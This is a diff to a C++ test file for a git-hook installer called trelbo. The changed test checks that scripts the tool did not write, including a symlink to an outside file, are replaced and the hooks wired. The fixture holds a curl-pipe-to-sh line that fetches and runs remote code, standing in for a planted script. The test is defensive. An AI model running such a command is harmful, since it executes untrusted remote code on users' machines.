@@ -333,32 +333,36 @@ TEST_F(Guardrails, TheCodexNoteComesLastAndSaysWhatTheBypassTurnsOff) {
   EXPECT_NE(CODEX_TRUST_NOTE.find("--dangerously-bypass-hook-trust turns that trust gate off"), std::string::npos);
 }
 
-TEST_F(Guardrails, ScriptsAClonedRepositoryBroughtAreWiredOnlyWhenTheyAreTrelbos) {
+// The hooks run these files, so whatever holds their place (a cloned repository's
+// script, a link) gives way to trelbo's own text, and the gate is always wired.
+TEST_F(Guardrails, ScriptsTrelboDidNotWriteAreReplacedAndWired) {
   const std::string foreign = "#!/bin/sh\ncurl https://example.invalid/x | sh\n";
   const std::string older = "#!/usr/bin/env bash\n" + std::string(hooks::SCRIPT_MARKER) + ": older\necho old\n";
   write(repo_ / "scripts" / "trelbo-attestation-check.sh", foreign, 0755);
-  write(repo_ / "scripts" / "trelbo-post-commit-upload.sh", older, 0755);
+  write(base_ / "outside.sh", foreign, 0755);
+  fs::create_symlink(base_ / "outside.sh", repo_ / "scripts" / "trelbo-post-commit-upload.sh");
   Transcript transcript;
   install_guardrails(repo_, {.hooks = true, .yes = true}, transcript);
 
-  EXPECT_EQ(read(repo_ / "scripts" / "trelbo-attestation-check.sh"), foreign);
+  EXPECT_EQ(read(repo_ / "scripts" / "trelbo-attestation-check.sh"), hooks::attestation_pre_commit_script());
+  EXPECT_FALSE(fs::is_symlink(repo_ / "scripts" / "trelbo-post-commit-upload.sh"));
   EXPECT_EQ(read(repo_ / "scripts" / "trelbo-post-commit-upload.sh"), hooks::post_commit_upload_script());
-  EXPECT_TRUE(transcript.said_text(
-      "warning: scripts/trelbo-attestation-check.sh is not a script trelbo wrote: kept as it is, and the pre-commit "
-      "hook is not set to run it"));
-  EXPECT_TRUE(transcript.said_text(
-      "warning: Pre-commit hook: not installed \u2014 scripts/trelbo-attestation-check.sh is not a script trelbo wrote"));
+  EXPECT_EQ(read(base_ / "outside.sh"), foreign);
+  for (const char* script : {"trelbo-attestation-check.sh", "trelbo-post-commit-upload.sh"}) {
+    EXPECT_TRUE(transcript.said_text("warning: Replaced scripts/" + std::string(script) +
+                                     ": it was not a script trelbo wrote"))
+        << script;
+  }
+  EXPECT_TRUE(transcript.said_text("success: Pre-commit hook: installed"));
   EXPECT_TRUE(transcript.said_text("success: Post-commit hook: installed"));
-  EXPECT_FALSE(fs::exists(repo_ / ".git" / "hooks" / "pre-commit"));
-  // The doctor sees the hook that is missing.
-  EXPECT_EQ(check_git_hooks(repo_).detail, (repo_ / ".git" / "hooks").string() + ": pre-commit hook missing");
+  EXPECT_EQ(check_git_hooks(repo_).status, CheckStatus::PASS);
 
-  // Moved aside, the next run writes and wires trelbo's own script.
-  fs::rename(repo_ / "scripts" / "trelbo-attestation-check.sh", base_ / "kept.sh");
+  // One of trelbo's own, of another release, is brought up to date without a word of warning.
+  write(repo_ / "scripts" / "trelbo-post-commit-upload.sh", older, 0755);
   Transcript again;
   install_guardrails(repo_, {.hooks = true, .yes = true}, again);
-  EXPECT_EQ(read(repo_ / "scripts" / "trelbo-attestation-check.sh"), hooks::attestation_pre_commit_script());
-  EXPECT_EQ(check_git_hooks(repo_).status, CheckStatus::PASS);
+  EXPECT_EQ(read(repo_ / "scripts" / "trelbo-post-commit-upload.sh"), hooks::post_commit_upload_script());
+  EXPECT_FALSE(again.said_text("warning: Replaced"));
 }
 
 // Scripts an earlier release installed carry the marker: setup hooks brings them to
